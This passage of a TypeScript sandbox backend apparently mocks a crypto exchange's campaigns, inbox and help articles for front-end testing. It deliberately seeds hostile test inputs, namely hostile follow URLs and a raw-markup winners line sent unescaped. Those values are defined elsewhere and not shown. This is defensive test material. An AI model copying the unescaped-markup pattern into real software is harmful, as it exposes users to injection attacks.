        pool('100501', 1, 'Join the quest', '1', 'Sign up to start', 'signUp', false, {
          buttonText: 'Sign up',
        }),
        pool('100502', 2, 'Welcome bonus', '1', 'Claim once you joined', 'receive', true, {
          buttonText: 'Claim',
        }),
        pool('100503', 3, 'Daily task', '1', 'Accept the daily task', 'acceptTask', false, {
          buttonText: 'Accept',
        }),
        pool('100504', 4, 'Follow us', '2', 'Follow our official account', 'follow', false, {
          followAccount: FOLLOW_ACCOUNT_URL,
        }),
        ...HOSTILE_FOLLOW_URLS.map((url, index) =>
          pool(
            `10050${5 + index}`,
            5 + index,
            `Follow mirror ${index + 1}`,
            '1',
            'Follow this address',
            'follow',
            false,
            {
              followAccount: url,
            },
          ),
        ),
        pool('100508', 8, 'Verify identity', '3', 'Complete identity verification', 'auth', false, {
          buttonText: 'Verify',
        }),
        pool('100509', 9, 'First deposit', '3', 'Deposit any amount', 'deposit', false, {
          buttonText: 'Deposit',
        }),
        pool('100510', 10, 'Invite a friend', '5', 'Invite a friend who signs up', 'invite', false, {
          buttonText: 'Invite',
        }),
        pool('100511', 11, 'Explore RWA', '2', 'Look at a tokenised asset', 'rwa', false, {
          buttonText: 'View',
        }),
        pool('100512', 12, 'First trade', '2', 'Place a spot trade', 'trade', false),
        pool('100513', 13, 'Futures taster', '2', 'Open the trade page', 'ftt', false, {
          buttonText: 'Trade',
        }),
        pool('100514', 14, 'Say hello', '1', 'Write your first post', 'community', false, {
          buttonText: 'Post',
          communityActionType: 3,
        }),
        pool('100515', 15, 'Hold BTC', '2', 'Hold 0.01 BTC for a day', 'hold', false, { buttonText: 'Hold' }),
        pool('100516', 16, 'Keep going', '1', 'Finish your profile', 'complete', false, { buttonText: 'Go' }),
        pool('100517', 17, 'Early bird', '1', 'Already paid out', 'over', false, { buttonText: 'Over' }),
        pool('100518', 18, 'Locked step', '1', 'Opens after the previous steps', 'unable', false, {
          buttonText: 'Locked',
        }),
        pool('100519', 19, 'Mystery step', '1', 'A word this app does not know', 'Receive', false, {
          buttonText: 'Mystery',
        }),
        pool('100520', 20, 'Unknown route', '1', 'Asks for a page of its own', '/me/settings', false, {
          buttonText: 'Open',
        }),
      ],
    },
    {
      id: '1006',
      activityNo: 'ACT202503006',
      subType: 3,
      activityType: 3,
      activityName: { en: 'Invite friends, share 5,000 USDT', zh: '邀请好友，瓜分 5,000 USDT' },
      startTime: today - 5 * DAY_MS,
      endTime: today + 25 * DAY_MS,
      description: {
        en: 'Every friend who signs up and verifies earns you a voucher',
        zh: '每位注册并完成认证的好友为您赢得一张代金券',
      },
      ruleDescription:
        '<p>1. Valid for 7 days</p><p>2. Auto-use when applied, supports multiple vouchers</p><p>3. Expiry: Balance</p>',
      needApply: false,
      issueType: 1,
      basePersonNumber: 3120,
      status: 1,
      imagePath: '/img/banner/campaign-1006.svg',
      poolList: [
        pool(
          '100601',
          1,
          'Invite voucher',
          '10',
          'Invite a friend who registers and verifies',
          'invite',
          false,
          {
            buttonText: 'Invite now',
            rewardType: 2,
            zh: {
              rewardName: '邀请代金券',
              milestoneDescription: '邀请一位完成注册并认证的好友',
              buttonText: '立即邀请',
            },
          },
        ),
      ],
    },
    {
      id: '1004',
      activityNo: 'ACT202502001',
      subType: 1,
      activityType: 1,
      activityName: { en: 'Lunar new year deposit bonus', zh: '新春充值奖励' },
      startTime: today - 60 * DAY_MS,
      endTime: today - 30 * DAY_MS,
      description: { en: 'Deposit 100 USDT and earn a bonus', zh: '充值 100 USDT 赢取奖励' },
      ruleDescription: '<p>The bonus was paid within 7 days after the end.</p>',
      needApply: true,
      issueType: 1,
      basePersonNumber: 5210,
      status: 1,
      imagePath: '/img/banner/campaign-1004.svg',
      poolList: [
        pool('100401', 1, 'Deposit 100 USDT', '8', 'Deposit at least 100 USDT', 'deposit', true, {
          zh: { rewardName: '充值 100 USDT', milestoneDescription: '充值至少 100 USDT', buttonText: '前往' },
        }),
      ],
    },
  ];
}

export interface CampaignListRow {
  readonly campaign: Campaign;
  readonly activityStatus: number;
  readonly personNumber: number;
  readonly isApply: boolean;
}

export interface ParticipationRow {
  readonly id: number;
  readonly activityNo: string;
  readonly activityName: Bilingual;
  readonly joinTime: number;
  readonly status: number;
}

interface Participation {
  readonly campaignId: string;
  readonly joinTime: number;
}

/** What one user has done with the campaigns. */
interface CampaignProgress {
  readonly registrations: Map<string, Participation>;
  readonly acceptedTasks: Set<string>;
  readonly followed: Set<string>;
  /** "<campaign id>:<pool item id>" of the milestone rewards received. */
  readonly claimed: Set<string>;
  /** Participations recorded before the seed's campaigns: old campaigns no longer listed. */
  readonly history: ParticipationRow[];
}

export class CampaignError extends Error {
  constructor(
    readonly code: number,
    message: string,
  ) {
    super(message);
    this.name = 'CampaignError';
  }
}

export const CAMPAIGN_NOT_FOUND_CODE = 1008000000;
export const CAMPAIGN_NOT_RUNNING_CODE = 1008000002;
export const CAMPAIGN_ALREADY_JOINED_CODE = 1008000003;
export const CAMPAIGN_NOT_JOINED_CODE = 1008000004;
export const MILESTONE_NOT_REACHED_CODE = 1008000005;
export const REWARD_ALREADY_CLAIMED_CODE = 1008000006;

// ---------------------------------------------------------------------------------------------------

export class ContentCatalog {
  private readonly _messages = new Map<string, InboxMessage[]>();
  private readonly _progress = new Map<string, CampaignProgress>();
  private readonly _campaigns: readonly Campaign[];
  private readonly _showcase = new Map<string, (ShowcaseLine | Bilingual)[]>();

  constructor(
    rng: Rng,
    private readonly _clock: SandboxClock,
  ) {
    this._campaigns = campaignsAround(_clock.now());
    for (const [index, account] of SEED_ACCOUNTS.entries()) {
      this._messages.set(account.id, this._seedInbox(rng.fork(`inbox:${account.id}`), account.id, index));
      this._progress.set(account.id, this._seedProgress(account.id));
    }
    const showcaseRng = rng.fork('showcase');
    for (const campaign of this._campaigns) {
      const lines: (ShowcaseLine | Bilingual)[] = [];
      for (let i = 0; i < 6; i++) {
        const user = `${showcaseRng.pick(['Alex', 'Mia', 'Chen', 'Lena', 'Omar', 'Yuki', 'Ravi'])}***${showcaseRng.int(10, 99)}`;
        lines.push({ user, prize: `${showcaseRng.pick(['1', '2', '5', '10', '20'])} USDT` });
      }
      if (campaign.id === '1001') lines.splice(2, 0, HOSTILE_SHOWCASE_LINE);
      this._showcase.set(campaign.id, lines);
    }
  }

  // --- articles ------------------------------------------------------------------------------------

  /** The help catalogue's type tree in one language. */
  articleTypeTree(lang: CatalogLanguage): Record<string, unknown>[] {
    const node = (seed: TypeSeed, parentCode: string | null): Record<string, unknown> => ({
      id: seed.id,
      code: seed.code,
      name: pick(seed.name, lang),
      parentCode,
      lang,
      introduction: seed.introduction ? pick(seed.introduction, lang) : null,
      createTime: TYPE_CREATED + seed.id * 60_000,
      children: (seed.children ?? []).map((child) => node(child, seed.code)),
    });
    return ARTICLE_TYPES.map((seed) => node(seed, null));
  }

  /** One page of article list rows; a type code matches an article's type or any type above it. */
  articlePage(query: ArticlePageQuery): Page<Record<string, unknown>> {
    const codes = query.typeCodes
      ?.split(',')
      .map((code) => code.trim())
      .filter((code) => code !== '');
    const keyword = query.name?.trim().toLowerCase() ?? '';
    const rows = ARTICLES.filter((article) => {
      if (
        codes &&
        codes.length > 0 &&
        !codes.some((c) => (typePathOf(article.typeCode) ?? [article.typeCode]).includes(c))
      ) {
        return false;
      }
      if (query.typeChild !== undefined && query.typeChild !== '' && article.typeChild !== query.typeChild) {
        return false;
      }
      if (keyword === '') return true;
      return (
        pick(article.title, query.lang).toLowerCase().includes(keyword) ||
        pick(article.summary, query.lang).toLowerCase().includes(keyword)
      );
    });
    const oldestFirst = query.sortord === 'FAR_TO_NEAR';
    const sorted = [...rows].sort((a, b) => {
      if ((a.isTop ?? false) !== (b.isTop ?? false)) return a.isTop ? -1 : 1;
      return oldestFirst ? a.createTime - b.createTime : b.createTime - a.createTime;
    });
    const page = paginate(sorted, query.pageNo, query.pageSize);
    return { ...page, list: page.list.map((article) => this._articleRow(article, query.lang)) };
  }

  /** The whole article of a code, or undefined; its pictures point at `contentBaseUrl`. */
  article(code: string, lang: CatalogLanguage, contentBaseUrl = ''): Record<string, unknown> | undefined {
    const article = ARTICLES.find((candidate) => candidate.code === code);
    if (!article) return undefined;
    const content = pick(article.body, lang).replaceAll('{{CONTENT_BASE}}', contentBaseUrl);
    return { ...this._articleRow(article, lang), content };
  }

  private _articleRow(article: ArticleSeed, lang: CatalogLanguage): Record<string, unknown> {
    const index = ARTICLES.indexOf(article);
    return {
      id: 20_000 + index,
      code: article.code,
      topTypeCode: topTypeOf(article.typeCode),
      typeCode: article.typeCode,
      typeChild: article.typeChild ?? '',
      name: pick(article.title, lang),
      introduction: pick(article.summary, lang),
      isTop: article.isTop ? 1 : 0,
      sort: index,
      lang,
      status: 1,
      createTime: article.createTime,
      fileUrl: '',
    };
  }

  // --- inbox ---------------------------------------------------------------------------------------

  private _seedInbox(rng: Rng, userId: string, accountIndex: number): InboxMessage[] {
    const messages: InboxMessage[] = [];
    const start = Date.UTC(2025, 2, 1, 9, 0, 0);
    for (let i = 0; i < 14; i++) {
      const template = TEMPLATES[(i + accountIndex) % TEMPLATES.length] as MessageTemplate;
      const { text, textZh, params } = template.content(rng);
      const createTime = start + i * (DAY_MS / 2) + rng.int(0, 3_600_000);
      // The older half has been read; the newest ones are waiting.
      const read = i < 8;
      messages.push({
        id: 300_000 + accountIndex * 1000 + i + 1,
        userId: Number(userId),
        userType: 1,
        templateId: template.id,
        templateCode: template.code,
        templateNickname: template.nickname,
        templateName: template.name,
        templateContent: text,
        templateType: template.type,
        templateParams: params,
        zh: { templateNickname: template.nicknameZh, templateName: template.nameZh, templateContent: textZh },
        readStatus: read,
        readTime: read ? new Date(createTime + 3_600_000).toISOString().slice(0, 19) : null,
        createTime,
      });
    }
    return messages;
  }

  private _inbox(userId: string): InboxMessage[] {
    let inbox = this._messages.get(userId);
    if (!inbox) {
      inbox = [];
      this._messages.set(userId, inbox);
    }
    return inbox;
  }

  unreadCount(userId: string): number {
    return this._inbox(userId).filter((message) => !message.readStatus).length;
  }

  /** Unread messages per class, "1" to "5", every class present. */
  unreadByClass(userId: string): Record<string, number> {
    const counts: Record<string, number> = { '1': 0, '2': 0, '3': 0, '4': 0, '5': 0 };
    for (const message of this._inbox(userId)) {
      if (!message.readStatus)
        counts[String(message.templateType)] = (counts[String(message.templateType)] ?? 0) + 1;
    }
    return counts;
  }

  messagePage(
    userId: string,
    query: {
      pageNo: number;
      pageSize: number;
      readStatus?: boolean | undefined;
      templateContent?: string | undefined;
      templateType?: number | undefined;
      oldestFirst: boolean;
    },
  ): Page<InboxMessage> {
    const keyword = query.templateContent?.trim().toLowerCase() ?? '';
    const rows = this._inbox(userId).filter(
      (message) =>
        (query.readStatus === undefined || message.readStatus === query.readStatus) &&
        (query.templateType === undefined || message.templateType === query.templateType) &&
        // The inbox search looks into the message bodies only, never the titles.
        (keyword === '' ||
          message.templateContent.toLowerCase().includes(keyword) ||
          (message.zh?.templateContent.toLowerCase().includes(keyword) ?? false)),
    );
    const sorted = [...rows].sort((a, b) =>
      query.oldestFirst ? a.createTime - b.createTime : b.createTime - a.createTime,
    );
    return paginate(sorted, query.pageNo, query.pageSize);
  }

  message(userId: string, id: string): InboxMessage | undefined {
    return this._inbox(userId).find((message) => String(message.id) === id);
  }

  /** Marks the user's messages of these ids read; ids of other users' messages are ignored. */
  markRead(userId: string, ids: readonly string[]): number {
    const wanted = new Set(ids);
    let changed = 0;
    for (const message of this._inbox(userId)) {
      if (wanted.has(String(message.id)) && !message.readStatus) {
        this._setRead(message);
        changed++;
      }
    }
    return changed;
  }

  markAllRead(userId: string): number {
    let changed = 0;
    for (const message of this._inbox(userId)) {
      if (!message.readStatus) {
        this._setRead(message);
        changed++;
      }
    }
    return changed;
  }

  /** Adds a message to a user's inbox (for tests of new mail); it arrives unread. */
  deliver(
    userId: string,
    message: { templateType: number; templateName: string; templateContent: string },
  ): InboxMessage {
    const inbox = this._inbox(userId);
    const nextId = inbox.reduce((max, m) => Math.max(max, m.id), 300_000 + SEED_ACCOUNTS.length * 1000) + 1;
    const delivered: InboxMessage = {
      id: nextId,
      userId: Number(userId),
      userType: 1,
      templateId: 0,
      templateCode: 'sandbox_message',
      templateNickname: 'Sandbox',
      templateName: message.templateName,
      templateContent: message.templateContent,
      templateType: message.templateType,
      templateParams: {},
      readStatus: false,
      readTime: null,
      createTime: this._clock.now(),
    };
    inbox.push(delivered);
    return delivered;
  }

  private _setRead(message: InboxMessage): void {
    message.readStatus = true;
    // The server's local time without a zone, as it reports read times.
    message.readTime = new Date(this._clock.now()).toISOString().slice(0, 19);
  }

  // --- campaigns -----------------------------------------------------------------------------------

  private _seedProgress(userId: string): CampaignProgress {
    const progress: CampaignProgress = {
      registrations: new Map(),
      acceptedTasks: new Set(),
      followed: new Set(),
      claimed: new Set(),
      history: [],
    };
    const lunar = this._campaigns.find((campaign) => campaign.id === '1004');
    if (userId === SEED_ACCOUNTS[0]?.id && lunar) {
      // alice joined the ended deposit campaign and once, long ago, a campaign that is no longer listed.
      progress.registrations.set(lunar.id, { campaignId: lunar.id, joinTime: lunar.startTime + DAY_MS });
      progress.history.push({
        id: 880_001,
        activityNo: 'ACT202411001',
        activityName: { en: 'Autumn futures warm-up', zh: '秋季合约热身赛' },
        joinTime: Date.UTC(2024, 10, 3, 10, 0, 0),
        status: RecordStatus.expired,
      });
    }
    return progress;
  }

  private _progressOf(userId: string): CampaignProgress {
    let progress = this._progress.get(userId);
    if (!progress) {
      progress = {
        registrations: new Map(),
        acceptedTasks: new Set(),
        followed: new Set(),
        claimed: new Set(),
        history: [],
      };
      this._progress.set(userId, progress);
    }
    return progress;
  }

  private _campaign(id: string): Campaign {
    const campaign = this._campaigns.find((candidate) => candidate.id === id);
    if (!campaign)
      throw new CampaignError(CAMPAIGN_NOT_FOUND_CODE, 'The campaign does not exist or was deleted');
    return campaign;
  }

  campaignStatus(campaign: Campaign): number {
    const now = this._clock.now();
    if (now < campaign.startTime) return CampaignStatus.pending;
    if (now > campaign.endTime) return CampaignStatus.ended;
    return CampaignStatus.inProgress;
  }

  private _personNumber(campaign: Campaign): number {
    let joined = 0;
    for (const progress of this._progress.values()) if (progress.registrations.has(campaign.id)) joined++;
    return campaign.basePersonNumber + joined;
  }

  campaignRows(activityStatus: number | undefined, userId: string | undefined): CampaignListRow[] {
    return this._campaigns
      .map((campaign) => ({
        campaign,
        activityStatus: this.campaignStatus(campaign),
        personNumber: this._personNumber(campaign),
        isApply: userId !== undefined && this._progressOf(userId).registrations.has(campaign.id),
      }))
      .filter((row) => activityStatus === undefined || row.activityStatus === activityStatus);
  }

  campaignDetail(
    id: string,
    userId: string | undefined,
  ): { row: CampaignListRow; pools: PoolState[] } | undefined {
    const campaign = this._campaigns.find((candidate) => candidate.id === id);
    if (!campaign) return undefined;
    const progress = userId === undefined ? undefined : this._progressOf(userId);
    const pools = campaign.poolList.map((item) => this._poolState(campaign, item, progress));
    return {
      row: {
        campaign,
        activityStatus: this.campaignStatus(campaign),
        personNumber: this._personNumber(campaign),
        isApply: progress?.registrations.has(campaign.id) ?? false,
      },
      pools,
    };
  }

  private _poolState(
    campaign: Campaign,
    item: CampaignPoolItem,
    progress: CampaignProgress | undefined,
  ): PoolState {
    const joined = progress?.registrations.has(campaign.id) ?? false;
    const reached =
      joined &&
      (item.reachedBySeed ||
        (item.followAccount !== undefined && (progress?.followed.has(item.followAccount) ?? false)));
    return {
      item,
      completed: reached,
      received: progress?.claimed.has(`${campaign.id}:${item.id}`) ?? false,
      currentValue: reached ? item.threshold : 0,
    };
  }

  /** The prizes of a lottery campaign; a campaign without a lottery has none. */
  lotteryPrizes(id: string): NonNullable<Campaign['lottery']>['rewards'] {
    return this._campaign(id).lottery?.rewards ?? [];
  }

  /** Whether the campaign runs a lottery (an unknown campaign fails). */
  hasLottery(id: string): boolean {
    return this._campaign(id).lottery !== undefined;
  }

  /** The campaign's winners' lines in `lang`; a line written as markup is sent as it was written. */
  showcase(id: string, lang: CatalogLanguage = 'en-US'): string[] {
    this._campaign(id);
    return (this._showcase.get(id) ?? []).map((line) =>
      'en' in line
        ? pick(line, lang)
        : lang === 'zh-CN'
          ? `<p>${line.user} 获得 <span>${line.prize}</span></p>`
          : `<p>${line.user} won <span>${line.prize}</span></p>`,
    );
  }

  register(userId: string, id: string): void {
    const campaign = this._campaign(id);
    if (this.campaignStatus(campaign) !== CampaignStatus.inProgress) {
      throw new CampaignError(CAMPAIGN_NOT_RUNNING_CODE, 'The campaign is not running');
    }
    const progress = this._progressOf(userId);
    if (progress.registrations.has(id)) {
      throw new CampaignError(CAMPAIGN_ALREADY_JOINED_CODE, 'You have already signed up');
    }
    progress.registrations.set(id, { campaignId: id, joinTime: this._clock.now() });
  }

  /** True for a task accepted now, false for one accepted before. */
  acceptTask(userId: string, activityId: string): boolean {
    const campaign = this._campaign(activityId);
    if (this.campaignStatus(campaign) !== CampaignStatus.inProgress) {
      throw new CampaignError(CAMPAIGN_NOT_RUNNING_CODE, 'The campaign is not running');
    }
    const progress = this._progressOf(userId);
    if (progress.acceptedTasks.has(activityId)) return false;
    progress.acceptedTasks.add(activityId);
    // Accepting a campaign's task signs the user up where the campaign needs no separate sign-up.
    if (!progress.registrations.has(activityId)) {
      progress.registrations.set(activityId, { campaignId: activityId, joinTime: this._clock.now() });
    }
    return true;
  }

  /** True when the address is one that a campaign asks to follow. */
  follow(userId: string, url: string): boolean {
    const known = this._campaigns.some((campaign) =>
      campaign.poolList.some((item) => item.followAccount === url),
    );
    if (!known) return false;
    this._progressOf(userId).followed.add(url);
    return true;
  }

  claimReward(
    userId: string,
    activityId: string,
    rewardId: string,
  ): { unitValue: string; poolCurrency: string } {
    const campaign = this._campaign(activityId);
    const item = campaign.poolList.find((candidate) => candidate.id === rewardId);
    if (!item) throw new CampaignError(CAMPAIGN_NOT_FOUND_CODE, 'The reward does not exist');
    const progress = this._progressOf(userId);
    if (!progress.registrations.has(activityId)) {
      throw new CampaignError(CAMPAIGN_NOT_JOINED_CODE, 'Sign up for the campaign first');
    }
    const state = this._poolState(campaign, item, progress);
    if (!state.completed)
      throw new CampaignError(MILESTONE_NOT_REACHED_CODE, 'The milestone has not been reached');
    if (state.received)
      throw new CampaignError(REWARD_ALREADY_CLAIMED_CODE, 'The reward has already been claimed');
    progress.claimed.add(`${activityId}:${rewardId}`);
    return { unitValue: item.unitValue, poolCurrency: item.poolCurrency };
  }

  /** The user's participations, newest first, filtered by record status (3 for all) and a window of days. */
  records(userId: string, status: number, days: number): ParticipationRow[] {
    const now = this._clock.now();
    const progress = this._progressOf(userId);
    const rows: ParticipationRow[] = [...progress.history];
    for (const participation of progress.registrations.values()) {
      const campaign = this._campaign(participation.campaignId);
      const pools = campaign.poolList.map((item) => this._poolState(campaign, item, progress));
      const done = pools.length > 0 && pools.every((pool) => pool.completed);
      const campaignStatus = this.campaignStatus(campaign);
      rows.push({
        id: Number(campaign.id) * 100 + 1,
        activityNo: campaign.activityNo,
        activityName: campaign.activityName,
        joinTime: participation.joinTime,
        status: done
          ? RecordStatus.completed
          : campaignStatus === CampaignStatus.ended
            ? RecordStatus.expired
            : RecordStatus.inProgress,
      });
    }
    return rows
      .filter((row) => status === RecordStatus.all || row.status === status)
      .filter((row) => days <= 0 || row.joinTime >= now - days * DAY_MS)
      .sort((a, b) => b.joinTime - a.joinTime);
  }
}

export interface PoolState {
  readonly item: CampaignPoolItem;
  readonly completed: boolean;
  readonly received: boolean;
  readonly currentValue: number;
}

/** One catalog per account store: a reset of the sandbox (which builds a new store) starts from the seed. */
const catalogs = new WeakMap<AccountStore, ContentCatalog>();

export function contentCatalogOf(state: SandboxState): ContentCatalog {
  let catalog = catalogs.get(state.accounts);
  if (!catalog) {
    catalog = new ContentCatalog(state.rng.fork('content'), state.clock);
    catalogs.set(state.accounts, catalog);
  }
  return catalog;
}
